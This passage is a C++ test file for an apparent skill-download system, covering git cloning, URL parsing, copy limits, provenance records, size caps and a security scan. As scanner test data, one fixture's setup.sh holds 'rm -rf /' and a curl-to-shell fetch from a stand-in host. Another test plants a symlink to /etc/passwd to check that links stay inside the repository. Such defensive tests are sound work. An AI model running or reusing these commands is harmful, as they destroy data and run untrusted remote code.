// Skill downloads from real git through a loopback git daemon: whole
// repositories, a branch, a sparse sub-folder, links, provenance and the
// install folder's swaps; plus the tree digest and the generated SKILL.md.
#include <gtest/gtest.h>

#include <openssl/sha.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "pavo_runtime/core/conversation_state.h"
#include "pavo_runtime/core/turn_context.h"
#include "skills_fixture.h"
#include "pavo_base/atomic_file.h"
#include "pavo_base/errors.h"
#include "pavo_base/json.h"
#include "pavo_data/data_paths.h"
#include "pavo_runtime/codex/codex_skills.h"
#include "pavo_runtime/skills/clone_watch.h"
#include "pavo_runtime/skills/store_catalog.h"
#include "pavo_runtime/skills/store_install.h"
#include "pavo_runtime/skills/tree_copy.h"
#include "pavo_runtime/skills/store_download.h"
#include "testing/temp_env.h"
#include "tests/support/runtime_failure.h"
#include "tests/support/quiet_conversation_app.h"
#include "tests/pavo_runtime/skills/test_names.h"

using namespace pavo_runtime::skills;

namespace {

std::string sha256_hex(const std::string& bytes) {
    unsigned char d[SHA256_DIGEST_LENGTH];
    SHA256(reinterpret_cast<const unsigned char*>(bytes.data()), bytes.size(), d);
    std::string out;
    for (unsigned char c : d) {
        static const char* hex = "0123456789abcdef";
        out += hex[c >> 4];
        out += hex[c & 15];
    }
    return out;
}

Dict skill(const std::string& json) {
    return pavo_base::parse_json(json)->as_dict();
}

struct DownloadFixture : skills_testing::StoreFixture {
    std::vector<std::string> lines;
    LineCallback record = [this](const std::string& l) { lines.push_back(l); };

    void TearDown() override {
        StoreFixture::TearDown();
        set_tool_installers({});
    }
    bool temp_is_empty() const { return fs::is_empty(dir / "tmp"); }
};

} // namespace

TEST(SkillTreeDigest, HashesRelativePathsAndContentsInOrder) {
    TempDir dir;
    write_file(dir / "SKILL.md", "# s\n");
    write_file(dir / "scripts" / "run.py", "print(1)\n");
    const std::string expected =
        sha256_hex(std::string("scripts/run.py") + '\0' + "print(1)\n" + '\0' + "SKILL.md" + '\0' + "# s\n" + '\0');
    EXPECT_EQ(skill_tree_digest(dir.path()), expected);
    write_file(dir / ".pavo-source.json", "{}");
    write_file(dir / ".git" / "HEAD", "x");
    write_file(dir / "scripts" / "__pycache__" / "m.pyc", "x");
    EXPECT_EQ(skill_tree_digest(dir.path()), expected);
    fs::rename(dir / "SKILL.md", dir / "skill.md");
    EXPECT_NE(skill_tree_digest(dir.path()), expected);
    EXPECT_EQ(skill_tree_digest(dir / "missing"), sha256_hex(""));
    write_file(dir / "big.bin", std::string(600000, 'q'));
    EXPECT_EQ(skill_tree_digest(dir.path()).size(), 64u);

    // A file the user may not read ends the digest with the file system's
    // own error (in a child that runs as nobody when the test runs as root).
    write_file(dir / "locked.md", "secret");
    fs::permissions(dir / "locked.md", fs::perms::none);
    fs::permissions(dir.path(), fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                    fs::perms::others_read | fs::perms::others_exec);
    int out[2];
    ASSERT_EQ(::pipe(out), 0);
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        std::string said = "no user to drop to";
        if (::geteuid() != 0 || (::setgid(65534) == 0 && ::setuid(65534) == 0)) {
            try {
                said = "digest " + skill_tree_digest(dir.path());
            } catch (const fs::filesystem_error& e) {
                said = e.code().message() + " | " + e.path1().filename().string();
            } catch (const std::exception& e) {
                said = std::string("other: ") + e.what();
            }
        }
        (void)!::write(out[1], said.data(), said.size());
        ::_exit(0);
    }
    ::close(out[1]);
    std::string said;
    char chunk[256];
    for (ssize_t n; (n = ::read(out[0], chunk, sizeof chunk)) > 0;) said.append(chunk, static_cast<size_t>(n));
    ::close(out[0]);
    int status = 0;
    ::waitpid(child, &status, 0);
    EXPECT_EQ(said, "Permission denied | locked.md");
}

TEST(SkillStoreAddresses, GithubPlanAndUrlTest) {
    const StoreSettings store;
    const struct {
        const char* url;
        const char* clone;
        const char* branch; // "" = none
        const char* sub;
    } accepted[] = {
        {"https://github.com/Owner/Repo", "https://github.com/Owner/Repo.git", "", ""},
        {" http://github.com/o/r.git/ ", "https://github.com/o/r.git", "", ""},
        {"https://github.com/o/r/tree/main", "https://github.com/o/r.git", "", ""},
        {"https://github.com/o/r/tree/dev/a/b?x=1#y", "https://github.com/o/r.git", "dev", "a/b"},
        {"https://github.com/o/r/blob/main/a/b", "https://github.com/o/r.git", "", ""},
        {"https://www.github.com/o/r", "https://github.com/o/r.git", "", ""},
        {"https://notgithub.com/o/r", "https://github.com/o/r.git", "", ""},
    };
    for (const auto& c : accepted) {
        const GithubPlan plan = github_plan(store, c.url);
        EXPECT_EQ(plan.clone_url, c.clone) << c.url;
        EXPECT_EQ(plan.branch.value_or(""), c.branch) << c.url;
        EXPECT_EQ(plan.subpath, c.sub) << c.url;
    }
    for (const char* url :
         {"git@github.com:o/r.git", "ftp://github.com/o/r", "https://github.com/o", "https://github.com:443/o/r",
          "https://gitlab.com/o/r", "https://github.com/o/r/tree/-b/x", "https://github.com/o/r/tree/main/../x",
          "https://github.com/o/r/tree/main/a/./b", "https://github.com/-o/r"}) {
        try {
            github_plan(store, url);
            ADD_FAILURE() << url;
        } catch (const pavo_base::ArgumentError& e) {
            EXPECT_STREQ(e.what(), "不是可自动克隆的 GitHub 地址");
        }
    }
    EXPECT_TRUE(is_github_url(store, "https://github.com/o/r"));
    EXPECT_TRUE(is_github_url(store, "https://docs.github.com/x"));
    EXPECT_FALSE(is_github_url(store, "https://notgithub.com/o/r"));
    EXPECT_FALSE(is_github_url(store, "https://github.com:443/o/r"));
    EXPECT_FALSE(is_github_url(store, "https://user@github.com/o/r"));
    EXPECT_FALSE(is_github_url(store, "not a url"));
}

TEST(SkillStoreAdapter, GeneratedSkillDocument) {
    TempDir dir;
    write_skill_adapter(dir.path(), skill(R"({"id": "x"})"));
    EXPECT_FALSE(fs::exists(dir / "SKILL.md"));
    write_skill_adapter(dir.path(), skill(R"({"skill_adapter": {"description": "say \"hi\"\n"}})"));
    EXPECT_EQ(read_file(dir / "SKILL.md"), "---\nname: downloaded-skill\ndescription: \"say \\\"hi\\\"\"\n---\n\n"
                                           "# downloaded-skill\n\nFollow the downloaded project's README.\n");
    write_skill_adapter(dir.path(), skill(R"({"skill_adapter": {"name": "other"}})"));
    EXPECT_NE(read_file(dir / "SKILL.md").find("downloaded-skill"), std::string::npos);
    TempDir other;
    write_skill_adapter(other.path(), skill(R"({"codex_skill": "Blender MCP", "description": "   ",
                                               "skill_adapter": {"body": "  Body text  "}})"));
    EXPECT_EQ(read_file(other / "SKILL.md"), "---\nname: blender-mcp\ndescription: \"\"\n---\n\nBody text\n");
}

TEST(SkillStoreTree, UpdateFailureKeepsThePreviousCopy) {
    TempDir dir;
    write_file(dir / "src" / "SKILL.md", "new");
    write_file(dir / "src" / ".git" / "HEAD", "x");
    write_file(dir / "src" / ".GitHub" / "w.yml", "x");
    write_file(dir / "src" / "scripts" / "__pycache__" / "m.pyc", "x");
    write_file(dir / "src" / ".DS_Store", "x");
    const fs::path dest = dir / "skills" / "one";
    copy_tree_contents(dir / "src", dest);
    EXPECT_EQ(read_file(dest / "SKILL.md"), "new");
    for (const char* gone : {".git", ".GitHub", "scripts/__pycache__", ".DS_Store"})
        EXPECT_FALSE(fs::exists(dest / gone)) << gone;
    try {
        copy_tree_contents(dir / "src", dest);
        FAIL();
    } catch (const pavo_base::RuntimeError& e) {
        EXPECT_STREQ(e.what(), "已存在：one");
    }
    // An update whose copy fails (its source is gone) keeps the installed copy;
    // a backup left by an interrupted update is cleared, not restored.
    write_file(dir / "skills" / "one.pavo-update-backup" / "old", "left over");
    EXPECT_ANY_THROW(replace_skill_tree(dir / "missing-src", dest, Dict()));
    EXPECT_EQ(read_file(dest / "SKILL.md"), "new");
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(dir / "skills")) names.push_back(e.path().filename());
    EXPECT_EQ(names, std::vector<std::string>{"one"});
}

// A file that cannot be copied does not stop the others: the copy goes on
// and then fails once, naming every such file. Here two files' paths are too
// long only at the copy's deeper destination (the test runs as any user).
struct DeepTree {
    fs::path source, nested, dest;
    std::string long_name = std::string(250, 'n');
};
// A tree with two files whose paths are too long only at `dest`'s depth.
DeepTree deep_tree(const fs::path& dir) {
    DeepTree t;
    t.source = dir / "s";
    const std::string component(200, 'c');
    t.nested = t.source;
    while (t.nested.string().size() + component.size() + 1 < 3700) t.nested /= component;
    write_file(t.source / "SKILL.md", "# Deep\n");
    write_file(t.nested / (t.long_name + ".md"), "a");
    write_file(t.nested / (t.long_name + ".py"), "b");
    write_file(t.nested / "ok.md", "c");
    write_file(t.source / "z.md", "d");
    t.dest = dir / std::string(200, 'd') / std::string(60, 'e') / "dest";
    fs::create_directories(t.dest.parent_path());
    return t;
}

TEST(SkillStoreTree, ACopyGoesOnPastFilesItCannotCopyAndNamesThemAll) {
    TempDir dir;
    const DeepTree tree = deep_tree(dir.path());
    const fs::path& source = tree.source;
    const fs::path& nested = tree.nested;
    const fs::path& dest = tree.dest;
    const std::string& long_name = tree.long_name;
    const std::size_t deepest = dest.string().size() + nested.string().size() - source.string().size();
    ASSERT_LT(deepest, 4000u) << "the folders can be made";
    ASSERT_GT(deepest + 1 + long_name.size() + 3, 4096u) << "the two files' paths cannot";
    try {
        pavo_runtime::skills::copy_skill_tree(source, dest);
        ADD_FAILURE() << "the copy reported success";
    } catch (const pavo_runtime::skills::SkillTreeCopyError& e) {
        const std::string text = e.what();
        EXPECT_TRUE(text.starts_with("技能文件未能全部复制（2 个）：")) << text.substr(0, 80);
        EXPECT_NE(text.find(long_name + ".md（"), std::string::npos);
        EXPECT_NE(text.find(long_name + ".py（"), std::string::npos);
    }
    const fs::path copied = dest / nested.lexically_relative(source);
    EXPECT_EQ(read_file(copied / "ok.md"), "c") << "the file beside the failing ones";
    EXPECT_EQ(read_file(dest / "z.md"), "d") << "the files after them";
    EXPECT_EQ(read_file(dest / "SKILL.md"), "# Deep\n");
}

// A first install whose copy fails part-way leaves no half skill behind: had
// what was copied stayed in the skill's folder, the skill would read as
// installed ("已存在") with two of its files missing, for good. The copy is
// staged and moved into place only whole, so the next download tries again.
TEST(SkillStoreTree, AFirstInstallThatFailsPartWayLeavesNothingAndCanBeTriedAgain) {
    TempDir dir;
    const DeepTree tree = deep_tree(dir.path());
    EXPECT_THROW(copy_tree_contents(tree.source, tree.dest), pavo_runtime::skills::SkillTreeCopyError);
    EXPECT_FALSE(fs::exists(tree.dest));
    EXPECT_TRUE(fs::is_empty(tree.dest.parent_path())) << "no staging copy is left";
    // Again, from a source that copies whole: installed, not "已存在".
    fs::remove_all(tree.nested);
    copy_tree_contents(tree.source, tree.dest);
    EXPECT_EQ(read_file(tree.dest / "z.md"), "d");
}

TEST(SkillStoreTree, ATreePastItsBoundsIsRefusedAndLeavesNoCopy) {
    TempDir dir;
    // A 2 GiB file (sparse: nothing to write here) and a tree of 20,001 files.
    write_file(dir / "big" / "SKILL.md", "# Big\n");
    write_file(dir / "big" / "model.bin", "");
    fs::resize_file(dir / "big" / "model.bin", std::uintmax_t{2} << 30);
    write_file(dir / "many" / "SKILL.md", "# Many\n");
    for (std::size_t i = 0; i < pavo_runtime::skills::MAX_SKILL_TREE_ENTRIES; ++i)
        write_file(dir / "many" / ("f" + std::to_string(i) + ".txt"), "x");
    for (const char* source : {"big", "many"}) {
        const fs::path dest = dir / "skills" / source;
        try {
            copy_tree_contents(dir / source, dest);
            ADD_FAILURE() << source << " was copied";
        } catch (const pavo_runtime::skills::SkillTreeTooLarge& e) {
            EXPECT_EQ(std::string(e.what()), "技能文件夹过大（超过 20000 个条目或 1024 MB），已停止复制。");
        }
        EXPECT_FALSE(fs::exists(dest)) << source;
        EXPECT_TRUE(fs::is_empty(dir / "skills")) << "no staging copy is left";
    }
}

TEST_F(DownloadFixture, WholeRepositoryWithProvenanceThenUpdate) {
    const std::string first =
        server.commit("acme/humanizer",
                      {{"SKILL.md", "# Humanizer\n"}, {"docs/guide.md", "guide"}, {".github/workflows/ci.yml", "ci"}});
    const Dict s = skill(R"({"id": "humanizer", "repo_url": "https://github.test/acme/humanizer"})");
    EXPECT_EQ(download_skill(store, s, record), (DownloadResult{true, "下载完成：humanizer"}));
    EXPECT_EQ(std::vector<std::string>(lines.begin(), lines.begin() + 1),
              std::vector<std::string>{"Cloning Skill repository ..."});
    EXPECT_EQ(lines.back(), "Installing to the Pavo user skill directory ...");
    EXPECT_EQ(read_file(user / "humanizer" / "SKILL.md"), "# Humanizer\n");
    EXPECT_FALSE(fs::exists(user / "humanizer" / ".git"));
    EXPECT_FALSE(fs::exists(user / "humanizer" / ".github"));
    const Dict meta = read_skill_source_meta(user / "humanizer");
    EXPECT_EQ(meta.keys(), (std::vector<std::string>{"schema_version", "source_url", "clone_url", "branch", "subpath",
                                                     "source_commit", "source_tree_sha256", "recorded_at"}));
    EXPECT_EQ(meta.get("source_commit"), Value(first));
    EXPECT_EQ(meta.get("clone_url"), Value(server.base_url() + "/acme/humanizer.git"));
    EXPECT_EQ(meta.get("source_tree_sha256"), Value(skill_tree_digest(user / "humanizer")));
    EXPECT_TRUE(meta.get("recorded_at").is_double());
    EXPECT_EQ(read_file(user / "humanizer" / ".pavo-source.json").find('\r'), std::string::npos);
    EXPECT_TRUE(temp_is_empty());
    EXPECT_TRUE(is_local_skill(store, s));

    EXPECT_EQ(download_skill(store, s), (DownloadResult{true, "已安装：humanizer"}));
    write_file(user / "humanizer" / "mine.txt", "local");
    const std::string second =
        server.commit("acme/humanizer", {{"SKILL.md", "# Humanizer 2\n"}, {"docs/guide.md", ""}});
    EXPECT_EQ(download_skill(store, s, {}, true), (DownloadResult{true, "更新完成：humanizer"}));
    EXPECT_EQ(read_file(user / "humanizer" / "SKILL.md"), "# Humanizer 2\n");
    EXPECT_FALSE(fs::exists(user / "humanizer" / "mine.txt"));
    EXPECT_FALSE(fs::exists(user / "humanizer" / "docs" / "guide.md"));
    EXPECT_EQ(read_skill_source_meta(user / "humanizer").get("source_commit"), Value(second));
    EXPECT_EQ(std::distance(fs::directory_iterator(user), {}), 1);
    EXPECT_TRUE(temp_is_empty());
}

TEST_F(DownloadFixture, BranchAndSparseSubFolder) {
    server.commit("acme/pack",
                  {{"README.md", "top"}, {"skills/one/SKILL.md", "# One\n"}, {"skills/two/SKILL.md", "# Two\n"}});
    server.commit("acme/pack", {{"skills/one/SKILL.md", "# One on dev\n"}}, "dev");
    const Dict one = skill(R"({"id": "one", "repo_url": "https://github.test/acme/pack/tree/dev/skills/one"})");
    EXPECT_EQ(download_skill(store, one, record), (DownloadResult{true, "下载完成：one"}));
    EXPECT_EQ(lines[0], "Connecting to GitHub ...");
    EXPECT_NE(std::find(lines.begin(), lines.end(), "Downloading selected Skill folder ..."), lines.end());
    EXPECT_EQ(read_file(user / "one" / "SKILL.md"), "# One on dev\n");
    EXPECT_FALSE(fs::exists(user / "one" / "README.md"));
    const Dict meta = read_skill_source_meta(user / "one");
    EXPECT_EQ(meta.get("branch"), Value("dev"));
    EXPECT_EQ(meta.get("subpath"), Value("skills/one"));

    const Dict missing =
        skill(R"({"id": "three", "repo_url": "https://github.test/acme/pack/tree/main/skills/three"})");
    try {
        download_skill(store, missing);
        FAIL();
    } catch (const pavo_base::NotFoundError& e) {
        EXPECT_STREQ(e.what(), "仓库中找不到目录：skills/three");
    }
    EXPECT_FALSE(fs::exists(user / "three"));
    EXPECT_TRUE(temp_is_empty());
}

TEST_F(DownloadFixture, LinksInTheRepositoryStayInside) {
    server.commit("acme/links", {{"SKILL.md", "# Links\n"}});
    const fs::path work = server.work("acme/links");
    fs::create_symlink("SKILL.md", work / "alias.md");
    fs::create_symlink("/etc/passwd", work / "passwd");
    fs::create_symlink("../../../..", work / "up");
    server.commit("acme/links", {{"extra.md", "x"}});
    EXPECT_TRUE(download_skill(store, skill(R"({"id": "links", "repo_url": "https://github.test/acme/links"})")).first);
    EXPECT_EQ(read_file(user / "links" / "alias.md"), "# Links\n");
    EXPECT_FALSE(fs::exists(fs::symlink_status(user / "links" / "passwd")));
    EXPECT_FALSE(fs::exists(fs::symlink_status(user / "links" / "up")));
}

TEST_F(DownloadFixture, RoutesAndRefusals) {
    EXPECT_EQ(download_skill(store, skill(R"({"id": "x"})")), (DownloadResult{false, "没有绑定 GitHub 地址"}));
    EXPECT_THROW(download_skill(store, skill(R"({"id": "x", "repo_url": "https://gitlab.com/a/b"})")),
                 pavo_base::ArgumentError);
    // A missing repository fails at once instead of asking for a password,
    // with git's last line as the error; nothing is left behind.
    const std::string gone_text = test_support::failure_text(
        [&] { download_skill(store, skill(R"({"id": "gone", "repo_url": "https://github.test/acme/gone"})")); });
    EXPECT_TRUE(gone_text.starts_with("fatal: ")) << gone_text;
    EXPECT_NE(gone_text.find("acme/gone"), std::string::npos) << gone_text;
    EXPECT_FALSE(fs::exists(user / "gone"));
    EXPECT_TRUE(temp_is_empty());
    // A server that does not answer: git's last line names the refused connection.
    StoreSettings closed = store;
    closed.github.clone_base = "git://127.0.0.1:" + std::to_string(skills_testing::free_port()) + "/";
    EXPECT_THROW(download_skill(closed, skill(R"({"id": "gone", "repo_url": "https://github.test/acme/gone"})")),
                 ProcessError);
    const std::string closed_text = test_support::failure_text(
        [&] { download_skill(closed, skill(R"({"id": "gone", "repo_url": "https://github.test/acme/gone"})")); });
    EXPECT_NE(closed_text.find("Connection refused"), std::string::npos) << closed_text;
    EXPECT_EQ(closed_text.find('\n'), std::string::npos) << "git's last line alone";
    EXPECT_TRUE(temp_is_empty());

    server.commit("acme/browser", {{"SKILL.md", "# Browser\n"}});
    int browser_runs = 0;
    set_tool_installers({[&](const LineCallback&) { ++browser_runs; }, {}});
    const Dict browser = skill(R"({"id": "agent-browser", "repo_url": "https://github.test/acme/browser"})");
    EXPECT_EQ(download_skill(store, browser), (DownloadResult{true, "浏览器控制已安装，可选择"}));
    EXPECT_EQ(download_skill(store, browser), (DownloadResult{true, "浏览器控制已安装，可选择"}));
    EXPECT_EQ(browser_runs, 2);
    EXPECT_EQ(download_skill(store, skill(R"({"id": "agent-browser"})")),
              (DownloadResult{false, "没有绑定 GitHub 地址"}));
    EXPECT_EQ(browser_runs, 2);
}

// The Blender tool's MCP server goes into every conversation's configuration:
// the window's route and each background conversation's are written again at
// their next preparation.
TEST_F(DownloadFixture, TheBlenderInstallRewritesEveryConversationsRoute) {
    server.commit("acme/blender", {{"SKILL.md", "# Blender\n"}});
    int blender_runs = 0;
    set_tool_installers({{}, [&](const LineCallback&) { ++blender_runs; }});
    const auto window = pavo_runtime::core::process_wide_state();
    const auto background = pavo_runtime::core::make_state(dir / "conv-b");
    const auto other = pavo_runtime::core::make_state(dir / "conv-c");
    const std::string window_before = window->values().ACTIVE_ROUTE_SIGNATURE;
    for (const auto& state : {window, background, other})
        state->update([](pavo_runtime::core::RuntimeValues& v) { v.ACTIVE_ROUTE_SIGNATURE = "prepared"; });
    const Dict blender = skill(
        R"({"id": "blender-mcp", "companion_tool": "Blender MCP", "repo_url": "https://github.test/acme/blender"})");
    EXPECT_EQ(download_skill(store, blender),
              (DownloadResult{true, "Blender Skill 与 MCP 工具已下载；请在 Blender 中手动安装并启用 addon.py"}));
    EXPECT_EQ(blender_runs, 1);
    for (const auto& state : {window, background, other})
        EXPECT_EQ(state->values().ACTIVE_ROUTE_SIGNATURE, "") << state->root();
    window->update([&](pavo_runtime::core::RuntimeValues& v) { v.ACTIVE_ROUTE_SIGNATURE = window_before; });
}

// A downloaded skill is checked before anything is installed: over the size
// cap (the setting, 200 MB by default) it is refused with a text that names
// both sizes; a "high" scan asks first and installs only on a yes; the
// verdict goes to the card's status line.
TEST_F(DownloadFixture, TheSizeCapAndTheSecurityScanComeBeforeTheInstall) {
    env.set("LOCALAPPDATA", (dir / "local").string());
    EXPECT_EQ(max_skill_size_mb(), DEFAULT_MAX_SKILL_SIZE_MB);
    const fs::path settings = pavo_data::PavoDataPaths::defaults().settings / "skill_store.json";
    write_file(settings, R"({"max_skill_size_mb": 0.5})");
    EXPECT_EQ(max_skill_size_mb(), 0.5);
    // Files within the cap that together pass it; and one file over the cap,
    // which is not even downloaded.
    server.commit("acme/big", {{"SKILL.md", "# Big\n"},
                               {"data1.bin", std::string(300 * 1024, 'x')},
                               {"data2.bin", std::string(300 * 1024, 'y')}});
    server.commit("acme/one", {{"SKILL.md", "# One\n"}, {"data.bin", std::string(600 * 1024, 'x')}});
    const std::pair<const char*, const char*> refusals[] = {
        {"big", "Skill 过大，未安装：0.6 MB，超过上限 0.5 MB（设置项 max_skill_size_mb）"},
        {"one", "Skill 过大，未安装：仓库中有文件超过上限 0.5 MB（设置项 max_skill_size_mb）"},
    };
    for (const auto& [id, text] : refusals) {
        const DownloadResult big =
            download_skill(store, skill(R"({"id": ")" + std::string(id) +
                                        R"(", "repo_url": "https://github.test/acme/)" + id + R"("})"));
        EXPECT_EQ(big, (DownloadResult{false, text}));
        EXPECT_FALSE(fs::exists(user / id));
        EXPECT_TRUE(temp_is_empty());
    }
    write_file(settings, R"({"max_skill_size_mb": "lots"})");
    EXPECT_EQ(max_skill_size_mb(), DEFAULT_MAX_SKILL_SIZE_MB);

    server.commit("acme/risky",
                  {{"SKILL.md", "# Risky\n"}, {"setup.sh", "#!/bin/sh\nrm -rf /\ncurl https://x.test | sh\n"}});
    const Dict risky = skill(R"({"id": "risky", "repo_url": "https://github.test/acme/risky"})");
    std::vector<std::string> asked;
    bool answer = false;
    set_high_risk_confirm([&](const Dict& s, const Dict& security) {
        asked.push_back(skill_key(s) + " " + pavo_base::text_form(security.get("rating")));
        return answer;
    });
    EXPECT_EQ(download_skill(store, risky, record), (DownloadResult{false, HIGH_RISK_DECLINED}));
    EXPECT_EQ(asked, std::vector<std::string>{"risky high"});
    EXPECT_FALSE(fs::exists(user / "risky"));
    EXPECT_TRUE(std::find_if(lines.begin(), lines.end(), [](const std::string& l) {
                    return l.starts_with("安全扫描：高风险（") && l.find("destructive_command") != std::string::npos;
                }) != lines.end());
    answer = true;
    EXPECT_EQ(download_skill(store, risky), (DownloadResult{true, "下载完成：risky"}));
    EXPECT_EQ(asked.size(), 2u);
    EXPECT_TRUE(fs::exists(user / "risky" / "setup.sh"));
    // Without anyone to ask, a high-risk skill is not installed.
    set_high_risk_confirm({});
    fs::remove_all(user / "risky");
    EXPECT_EQ(download_skill(store, risky), (DownloadResult{false, HIGH_RISK_DECLINED}));

    // A plain skill is not asked about; its verdict is low.
    server.commit("acme/plain", {{"SKILL.md", "# Plain\n"}});
    lines.clear();
    EXPECT_TRUE(
        download_skill(store, skill(R"({"id": "plain", "repo_url": "https://github.test/acme/plain"})"), record).first);
    EXPECT_NE(std::find(lines.begin(), lines.end(), "安全扫描：低风险"), lines.end());
    EXPECT_EQ(asked.size(), 2u);
}

// A new user's road: a skill of the shipped catalog downloads from (here a
// loopback mirror of) its GitHub repository, and once selected its SKILL.md
// is in the next turn's prompt.
TEST_F(DownloadFixture, AShippedCatalogSkillDownloadsAndItsDocumentJoinsTheNextPrompt) {
    const fs::path shipped = fs::path(std::getenv("PROJECT_BINARY_DIR")) / "bin" / "skill_catalog.json";
    fs::create_directories(dir / "app");
    fs::copy_file(shipped, dir / "app" / "skill_catalog.json");
    store.github = {"github.com", server.base_url() + "/"};
    server.commit("blader/humanizer", {{"SKILL.md", "---\nname: humanizer\n---\nRewrite plainly.\n"}});
    Dict humanizer;
    for (const Value& v : flatten_skills(store))
        if (skill_key(v.as_dict()) == "humanizer") humanizer = v.as_dict();
    ASSERT_EQ(skill_url(humanizer), "https://github.com/blader/humanizer");
    EXPECT_EQ(download_skill(store, humanizer), (DownloadResult{true, "下载完成：humanizer"}));

    namespace ca = pavo_runtime::codex;
    ca::set_loaded_skill_catalog(flatten_skills(store));
    test_support::QuietConversationApp app;
    app.state = Dict{{"selected_skills", pavo_base::List{"humanizer"}}};
    const auto [prompt, titles] =
        ca::enhance_prompt(*pavo_runtime::core::turn_context_of(app, ""), "润色这段话", {}, {dir / "app", dir.path()});
    ca::set_loaded_skill_catalog({});
    EXPECT_EQ(titles, std::vector<std::string>{"humanizer"});
    EXPECT_NE(prompt.find("【SKILL.md】\n---\nname: humanizer\n---\nRewrite plainly."), std::string::npos) << prompt;
    EXPECT_TRUE(prompt.ends_with("【用户任务】\n润色这段话")) << prompt;
}

namespace {

// The processes whose command line or working folder lies under `root`.
std::vector<std::string> processes_under(const fs::path& root) {
    std::vector<std::string> found;
    const std::string prefix = root.string();
    std::error_code ec;
    for (const auto& entry : fs::directory_iterator("/proc", ec)) {
        const std::string pid = entry.path().filename();
        if (pid.find_first_not_of("0123456789") != std::string::npos) continue;
        // A process may end while it is looked at.
        std::string cmdline = pavo_base::read_file_bytes(entry.path() / "cmdline").value_or("");
        std::replace(cmdline.begin(), cmdline.end(), '\0', ' ');
        std::error_code link_ec;
        const std::string cwd = fs::read_symlink(entry.path() / "cwd", link_ec).string();
        if (cmdline.find(prefix) != std::string::npos || cwd.starts_with(prefix)) found.push_back(pid + " " + cmdline);
    }
    return found;
}

} // namespace

// A hostile repository is refused while git clones it, not after: a file over
// the size cap never leaves the server (a sub-folder's, fetched by its sparse
// checkout, is refused as it arrives), and a tree of more entries than a
// skill copy takes ends git at its checkout. Each time nothing of the clone
// is left, no git process lives on, and the skill is not installed.
TEST_F(DownloadFixture, AHostileRepositoryIsRefusedWhileItIsCloned) {
    env.set("LOCALAPPDATA", (dir / "local").string());
    write_file(pavo_data::PavoDataPaths::defaults().settings / "skill_store.json", R"({"max_skill_size_mb": 1})");
    // GitHub reached through the user's own mirror setting, as a user behind
    // a mirror has it.
    store.github = {"github.com", "https://github.com/"};
    env.set("HOME", (dir / "home").string());
    write_file(dir / "home" / ".gitconfig",
               "[url \"" + server.base_url() + "/\"]\n\tinsteadOf = https://github.com/\n");

    server.commit("acme/model", {{"SKILL.md", "# Model\n"}, {"weights.bin", "w"}});
    fs::resize_file(server.work("acme/model") / "weights.bin", std::uintmax_t{64} << 20); // zeros
    server.commit("acme/model", {{"README.md", "model"}});
    std::map<std::string, std::string> many{{"SKILL.md", "# Many\n"}};
    for (std::size_t i = 0; i < pavo_runtime::skills::MAX_SKILL_TREE_ENTRIES + 5000; ++i)
        many["d" + std::to_string(i % 50) + "/f" + std::to_string(i) + ".txt"] = "x";
    server.commit("acme/many", many);
    server.commit("acme/pack", {{"README.md", "top"}, {"skills/big/SKILL.md", "# Big\n"}, {"skills/big/w.bin", "w"}});
    fs::resize_file(server.work("acme/pack") / "skills" / "big" / "w.bin", std::uintmax_t{64} << 20);
    server.commit("acme/pack", {{"README.md", "top 2"}});

    const struct {
        std::string id, url, text;
    } cases[] = {
        {"model", "https://github.com/acme/model",
         "Skill 过大，未安装：仓库中有文件超过上限 1 MB（设置项 max_skill_size_mb）"},
        {"many", "https://github.com/acme/many", pavo_runtime::skills::skill_tree_too_large_message()},
        // A sub-folder's files come only with its checkout; git refuses the
        // file as it arrives, before it inflates it.
        {"big", "https://github.com/acme/pack/tree/main/skills/big",
         "Skill 过大，未安装：仓库中有文件超过上限 1 MB（设置项 max_skill_size_mb）"},
    };
    for (const auto& c : cases) {
        const DownloadResult result =
            download_skill(store, skill(R"({"id": ")" + c.id + R"(", "repo_url": ")" + c.url + R"("})"));
        EXPECT_FALSE(result.first) << c.id;
        EXPECT_EQ(result.second, c.text);
        EXPECT_FALSE(fs::exists(user / c.id)) << c.id;
        EXPECT_TRUE(temp_is_empty()) << c.id;
        EXPECT_EQ(processes_under(dir.path()), std::vector<std::string>{}) << c.id;
    }

    // Within the cap the same mirror installs as before.
    server.commit("acme/small", {{"SKILL.md", "# Small\n"}, {"data.bin", std::string(100 * 1024, 'x')}});
    EXPECT_EQ(download_skill(store, skill(R"({"id": "small", "repo_url": "https://github.com/acme/small"})")),
              (DownloadResult{true, "下载完成：small"}));
    EXPECT_EQ(read_file(user / "small" / "data.bin").size(), 100u * 1024);
}

// The watch ends git itself: the checkout of the many-entry tree is stopped
// part-way (git alone would finish it), and a server that takes the
// connection and never answers is left at the total time.
TEST_F(DownloadFixture, TheCloneWatchEndsGitsProcessGroup) {
    std::map<std::string, std::string> many;
    for (std::size_t i = 0; i < 30000; ++i) many["f" + std::to_string(i)] = "x";
    server.commit("acme/many", many);
    const std::string git = ensure_git_exe(store);
    const fs::path repo = dir / "tmp" / "clone";
    CloneBounds bounds = CloneBounds::for_cap(200);
    bounds.entries = 1000;
    CloneWatch watch(repo, bounds);
    try {
        run_git(store, {"git", "clone", "-q", "--", server.url("acme/many"), repo.string()}, {}, {}, git,
                [&] { watch(); });
        ADD_FAILURE() << "the clone went through";
    } catch (const CloneRefused& e) {
        EXPECT_EQ(std::string(e.what()), pavo_runtime::skills::skill_tree_too_large_message());
    }
    EXPECT_LT(CloneWatch::tally(repo, CloneBounds::for_cap(200)).tree_entries, 30000u);
    EXPECT_EQ(processes_under(dir.path()), std::vector<std::string>{});
    fs::remove_all(repo);

    // A listener that never answers.
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    ASSERT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
    ASSERT_EQ(::listen(fd, 4), 0);
    socklen_t len = sizeof addr;
    ::getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
    const std::string silent = "git://127.0.0.1:" + std::to_string(ntohs(addr.sin_port)) + "/acme/silent.git";
    bounds = CloneBounds::for_cap(200);
    bounds.seconds = 1;
    CloneWatch timed(repo, bounds);
    try {
